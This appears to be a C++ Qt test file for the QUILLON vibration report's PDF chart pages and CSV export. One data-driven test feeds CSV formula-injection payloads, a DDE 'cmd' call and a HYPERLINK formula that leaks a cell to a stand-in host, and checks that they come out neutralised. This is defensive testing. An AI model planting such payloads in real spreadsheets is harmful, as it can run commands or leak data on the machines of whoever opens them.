/*
 * Checks the QUILLON report's PDF chart pages and its CSV export. Runs are built directly with
 * bandRun, through QuillonReportRun chains of simulated headers, or by writing and reopening a
 * .qln file. PDF pages are read back as text with PdfText, so the whole case is skipped when the
 * poppler tools are missing. CSV output is compared byte for byte, with quoted cells, semicolons,
 * CRLF line ends and a default locale reset to C before each test. main sets a distant time zone
 * before creating the application.
 */
#include "AmrPerOctave.h"
#include "DataFileEnvelope.h"
#include "Device.h"
#include "DeviceDateTime.h"
#include "Experiment.h"
#include "FileFactory.h"
#include "PdfText.h"
#include "QuillonReportRun.h"
#include "RunChain.h"
#include "models/quillon/QuillonCsv.h"
#include "models/quillon/QuillonExperiment.h"
#include "models/quillon/QuillonFile.h"
#include "models/quillon/QuillonLog.h"
#include "models/quillon/QuillonPrinter.h"
#include "models/quillon/QuillonResults.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QtTest>
#include <memory>

namespace {

using Header = SimulatedQuillonRuns::Header;

using Chain = RunChain;

QDateTime start()
{
    return parseDeviceDateTime("24/05/17,08:30:00-12");
}

// A run with the given X bands (frequency, value), no Y or Z band, and one
// sample: the CSV's smallest whole case.
Experiment *bandRun(const QList<QPair<QString, QString>> &xBands)
{
    // The caller takes the returned run; each test wraps it in a Chain.
    auto *run = new QuillonExperiment;
    run->setDeviceName("QUILLON");
    auto *results = new QuillonResults;
    QList<AmrPerOctave *> bands;
    for (const auto &pair : xBands) {
        auto *band = new AmrPerOctave;
        band->setFrequency(pair.first);
        band->setAmr(pair.second);
        bands.append(band);
    }
    results->setBands(QuillonResults::AxisX, bands);
    run->setResults(results);
    auto *sample = new QuillonLog;
    // The quoted date holds its own comma. The empty seventh field becomes the "---" awY cell, the
    // last field 0.40 becomes awV, and 3.1 becomes the CF cell "3.10".
    sample->parseRecord("1,1,0,\"24/05/17,08:31:00-12\",1,0.21,,0.23,3.1,3.2,3.3,0.81,0.82,0.83,"
                        "0.40");
    run->setLogs({sample});
    return run;
}

QByteArray separator()
{
    // Eleven empty quoted cells, each followed by a semicolon, then CRLF: the row that closes
    // every CSV block.
    return QByteArray("\"\";").repeated(11) + "\r\n";
}

// The runs of the ".qln" file at `path` that holds `runs`, opened as the
// application opens it.
Chain openedFile(const QString &path, const QList<QJsonObject> &runs)
{
    Device device;
    device.setProductName("QUILLON");
    // A failed write, a file not recognised as a QuillonFile, or a missing header yields an empty
    // Chain, which fails the callers' QVERIFY.
    if (VfFile::write(path, DataFileEnvelope::encode(
                                DataFileEnvelope::document("test", device.toJson(), runs))) != 0)
        return Chain();
    std::unique_ptr<VfFile> file(FileFactory::createByExtension(path));
    if (!qobject_cast<QuillonFile *>(file.get()) || !file->open(QIODevice::ReadOnly))
        return Chain();
    const QByteArray read = file->readAll();
    // The header is read before the body, and parse is called only when a header came back.
    std::unique_ptr<Device> header(file->readHeader(read));
    return Chain(header ? file->parse(read) : nullptr);
}

} // namespace

// The vibration report's chart pages and its CSV file.
class TestQuillonExport : public QObject
{
    Q_OBJECT

    QTemporaryDir m_dir;

    QString path(const QString &name) const { return m_dir.filePath(name); }

private slots:
    void initTestCase()
    {
        QVERIFY(m_dir.isValid());
        PdfText::keepIfAsked(m_dir);
        // Skipping in initTestCase skips every test of the class.
        if (!PdfText::toolsAvailable())
            QSKIP("poppler-utils are not installed");
    }

    // csvNumbersInTheLocale changes the default locale, so each test restores C first.
    void init() { QLocale::setDefault(QLocale::c()); }

    void chartPages()
    {
        Header octaves = SimulatedQuillonRuns::header(1, 20);
        octaves.bandFrequencies = {"12.50", "125.00", "1000.00", "1250.00", "1600.00"};
        Header thirds = SimulatedQuillonRuns::header(2, 20);
        thirds.octaveAnalysis = "1/3";
        // Two runs, the first with five X band frequencies and the second with 1/3-octave
        // analysis. With both switches the report has 7 pages: index 2 holds the charts, index 3
        // the first run's octaves and index 6 the second run's third-octaves.
        Chain head(QuillonReportRun::chain({octaves, thirds}, 20, start()));
        QVERIFY(head);
        const QString file = path("charts.pdf");
        QCOMPARE(QuillonReportRun::writeReport(
                     QuillonReportRun::only(file, {"ckbChart", "ckbOctaves"}), head.get()),
                 0);
        const QStringList pages = PdfText::pages(file);
        QCOMPARE(PdfText::pageCount(file), 7);
        QVERIFY2(PdfText::pageNumberFault(pages).isEmpty(),
                 qPrintable(PdfText::pageNumberFault(pages)));
        const QString charts = pages.at(2);
        for (const char *text : {"Charts", "Acceleration x Time", "Time", "Acceleration"})
            QVERIFY2(charts.contains(text), text);
        const QString bands = pages.at(3);
        // Frequencies of 1000 and above are written in k with trailing zeros dropped: 1250.00
        // gives "1.25 k".
        for (const char *text :
             {"Octaves", "Frequency", "12.5", "125", "1.25 k", "1.6 k", " x Octave"})
            QVERIFY2(bands.contains(text), text);
        // The blank of a lone "1 k" can be too narrow for the text reader.
        QVERIFY(bands.contains(QRegularExpression("\\s1 ?k\\s")));
        QVERIFY(!bands.contains("1/3"));
        QVERIFY(pages.at(6).contains("x 1/3 Octave"));

        // A run without X bands has no band page; each switch leaves its page out.
        Header none = SimulatedQuillonRuns::header(3, 20);
        // With every axis emptied and numFreq 0, the run gets no band page: 3 pages and no
        // "Octaves".
        none.axes[0].bandValues.clear();
        none.numFreq = "0";
        none.axes[1].bandValues.clear();
        none.axes[2].bandValues.clear();
        Chain bare(QuillonReportRun::chain({none}, 20, start()));
        QVERIFY(bare);
        QCOMPARE(QuillonReportRun::writeReport(
                     QuillonReportRun::only(path("no bands.pdf"), {"ckbChart", "ckbOctaves"}),
                     bare.get()),
                 0);
        QCOMPARE(PdfText::pageCount(path("no bands.pdf")), 3);
        QVERIFY(!PdfText::pages(path("no bands.pdf")).join('\n').contains("Octaves"));
        QCOMPARE(QuillonReportRun::writeReport(
                     QuillonReportRun::only(path("octaves only.pdf"), {"ckbOctaves"}), head.get()),
                 0);
        // Without the chart switch the two-run report drops one page per run: 7 − 2 = 5.
        QCOMPARE(PdfText::pageCount(path("octaves only.pdf")), 5);
        QVERIFY(!PdfText::pages(path("octaves only.pdf")).join('\n').contains("Acceleration x"));
    }

    void chartsWithNothingToShow()
    {
        // One band valued "---" plus a run with empty results: the report still has 6 pages, and
        // the octave page shows no 6.3.
        Chain head(bandRun({{"6.30", "---"}}));
        auto *empty = new QuillonExperiment;
        empty->setResults(new QuillonResults);
        head->append(empty);
        QCOMPARE(
            QuillonReportRun::writeReport(
                QuillonReportRun::only(path("empty.pdf"), {"ckbChart", "ckbOctaves"}), head.get()),
            0);
        const QStringList pages = PdfText::pages(path("empty.pdf"));
        QCOMPARE(pages.size(), 6);
        QVERIFY(pages.at(3).contains("Octaves"));
        QVERIFY(!pages.at(3).contains("6.3"));
    }

    void csvOfOneRun()
    {
        Chain run(bandRun({{"6.30", "0.12"}, {"8.00", "0.34"}}));
        // Each run starts with its "Event n" heading, then one block per axis with a value row and
        // a frequency row, each closed by the separator.
        QByteArray expected = "\"Event 1\"\r\n\r\n"
                              "\"Octave Axis X\"\r\n"
                              "\"a[m/s^2]\";\"0.12\";\"0.34\";\r\n"
                              "\"f[Hz]\";\"6.30\";\"8.00\";\r\n" +
                              separator();
        for (const char *axis : {"Y", "Z"})
            expected += QByteArray("\"Octave Axis ") + axis +
                        "\"\r\n\"a[m/s^2]\";\r\n\"f[Hz]\";\r\n" + separator();
        // The sample's interval 1 prints as "1.00" and its empty awY as "---".
        expected += "\"Time\";\"Interval [s]\";\"awX [m/s^2]\";\"awY [m/s^2]\";\"awZ [m/s^2]\";"
                    "\"awV [m/s^2]\";\"VDVX [m/s^1.75]\";\"VDVY [m/s^1.75]\";\"VDVZ [m/s^1.75]\";"
                    "\"CFX []\";\"CFY []\";\"CFZ []\"\r\n"
                    "\"08:31:00\";\"1.00\";\"0.21\";\"---\";\"0.23\";\"0.40\";\"0.81\";\"0.82\";"
                    "\"0.83\";\"3.10\";\"3.20\";\"3.30\"\r\n" +
                    separator();
        QCOMPARE(QuillonCsv::build(run.get()).bytes(), expected);

        // Runs follow in chain order; one without results keeps its lead cells.
        auto *second = new QuillonExperiment;
        run->append(second);
        const QByteArray two = QuillonCsv::build(run.get()).bytes();
        QVERIFY(two.startsWith(expected));
        QVERIFY(two.mid(expected.size())
                    .startsWith("\"Event 2\"\r\n\r\n\"Octave Axis X\"\r\n\"a[m/s^2]\";\r\n"));
    }

    void csvNumbersInTheLocale()
    {
        Chain run(bandRun({{"1000", "0.12"}}));
        // Brazilian Portuguese gives decimal commas, even in the unit "m/s^1,75". US English then
        // formats 1000 with a thousands separator as "1,000.00".
        QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil));
        QByteArray csv = QuillonCsv::build(run.get()).bytes();
        QVERIFY(csv.contains("\"a[m/s^2]\";\"0,12\";"));
        QVERIFY(csv.contains("\"VDVX [m/s^1,75]\""));
        QVERIFY(csv.contains("\"1,00\";\"0,21\""));
        QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
        csv = QuillonCsv::build(run.get()).bytes();
        QVERIFY(csv.contains("\"f[Hz]\";\"1,000.00\";"));
    }

    // The texts of a file that another program wrote, or a colleague sent,
    // reach the CSV as texts: none is run by the spreadsheet that opens it.
    // A value that is a number is written as the numbers of any file.
    void csvCellsOfAFileAreInert_data()
    {
        QTest::addColumn<QString>("stored");
        QTest::addColumn<QByteArray>("cell");
        // Texts starting with =, +, - or @ get a leading apostrophe, and their inner quotes are
        // doubled. Leading tabs and line breaks are stripped before that check. Numeric texts are
        // printed with two decimals. "---" and "OL" pass unchanged.
        QTest::newRow("=") << "=1+1" << QByteArray("\"'=1+1\"");
        QTest::newRow("link") << "=HYPERLINK(\"http://x/?leak=\"&A1,\"Click\")"
                              << QByteArray(
                                     "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A1,\"\"Click\"\")\"");
        QTest::newRow("command") << "=cmd|' /C calc'!A0" << QByteArray("\"'=cmd|' /C calc'!A0\"");
        QTest::newRow("+") << "+1+cmd|' /C calc'!A0" << QByteArray("\"'+1+cmd|' /C calc'!A0\"");
        QTest::newRow("-") << "-1+1" << QByteArray("\"'-1+1\"");
        QTest::newRow("@") << "@SUM(1+1)" << QByteArray("\"'@SUM(1+1)\"");
        // The blanks around a stored text are left out, as ever.
        QTest::newRow("tab") << "\t=1+1" << QByteArray("\"'=1+1\"");
        QTest::newRow("carriage return") << "\r\n@SUM(1+1)" << QByteArray("\"'@SUM(1+1)\"");
        QTest::newRow("negative number") << "-12.5" << QByteArray("\"-12.50\"");
        QTest::newRow("signed number") << "+0.5" << QByteArray("\"0.50\"");
        QTest::newRow("empty value") << "---" << QByteArray("\"---\"");
        QTest::newRow("overload") << "OL" << QByteArray("\"OL\"");
    }

    void csvCellsOfAFileAreInert()
    {
        QFETCH(QString, stored);
        QFETCH(QByteArray, cell);
        // The octave band's value and frequency and a sample's value.
        Chain made(bandRun({{stored, stored}}));
        // The stored text reaches the band through bandRun and the sample's awX through the JSON.
        // The file is then written and reopened so the values come from a file.
        QJsonObject run = made->toJson();
        QJsonArray samples = run.value("logList").toArray();
        QJsonObject sample = samples.at(0).toObject();
        sample.insert("awX", stored);
        samples.replace(0, sample);
        run.insert("logList", samples);
        Chain opened = openedFile(path("sent.qln"), {run});
        QVERIFY(opened);

        const QString pdf = path("sent.pdf");
        QCOMPARE(
            QuillonReportRun::writeReport(QuillonReportRun::only(pdf, {"ckbCsv"}), opened.get()),
            0);
        // The CSV takes the PDF's name with a .csv extension, in the same directory.
        QFile file(path("sent.csv"));
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray csv = file.readAll();
        // The same cell is expected in the value row, the frequency row and the awX column.
        QVERIFY2(csv.contains("\"a[m/s^2]\";" + cell + ";\r\n"), csv.constData());
        QVERIFY2(csv.contains("\"f[Hz]\";" + cell + ";\r\n"), csv.constData());
        QVERIFY2(csv.contains("\"08:31:00\";\"1.00\";" + cell + ";\"---\";"), csv.constData());
    }

    void csvFileBesideThePdf()
    {
        Chain run(bandRun({{"6.30", "0.12"}}));
        // A directory named with ".pdf" shows that only the file's suffix is replaced: the CSV
        // lands at reports.pdf.d/day.csv, and no reports.csv.d appears.
        QVERIFY(QDir(m_dir.path()).mkpath("reports.pdf.d"));
        const QString pdf = path("reports.pdf.d/day.pdf");
        QJsonObject options = QuillonReportRun::only(pdf, {"ckbCsv"});
        QCOMPARE(QuillonReportRun::writeReport(options, run.get()), 0);
        QFile csv(path("reports.pdf.d/day.csv"));
        QVERIFY(csv.open(QIODevice::ReadOnly));
        QCOMPARE(csv.readAll(), QuillonCsv::build(run.get()).bytes());
        QVERIFY(!QFile::exists(path("reports.csv.d")));
        // The files a report window asks about before it replaces them.
        QuillonPrinter printer;
        // The printer, given the same options as JSON text, lists the PDF first and then the CSV.
        printer.setReportOptions(QString::fromUtf8(QJsonDocument(options).toJson()));
        QCOMPARE(printer.outputFileNames(), QStringList({pdf, path("reports.pdf.d/day.csv")}));

        // Without its switch no file is made.
        QCOMPARE(
            QuillonReportRun::writeReport(QuillonReportRun::only(path("plain.pdf"), {}), run.get()),
            0);
        QVERIFY(!QFile::exists(path("plain.csv")));

        // A CSV that cannot be written fails the report and leaves nothing,
        // not even the PDF it belongs to.
        QVERIFY(QDir(m_dir.path()).mkpath("blocked/out.csv"));
        options = QuillonReportRun::only(path("blocked/out.pdf"), {"ckbCsv"});
        QCOMPARE(QuillonReportRun::writeReport(options, run.get()), -1);
        QCOMPARE(QDir(path("blocked")).entryList(QDir::Files | QDir::Hidden), QStringList());
    }
};

int main(int argc, char *argv[])
{
    // A zone far from the instrument's: its times must show as it recorded them.
    qputenv("TZ", "Asia/Tokyo");
    // main is written by hand so TZ is set before the application object exists.
    QApplication app(argc, argv);
    TestQuillonExport test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_quillonexport.moc"
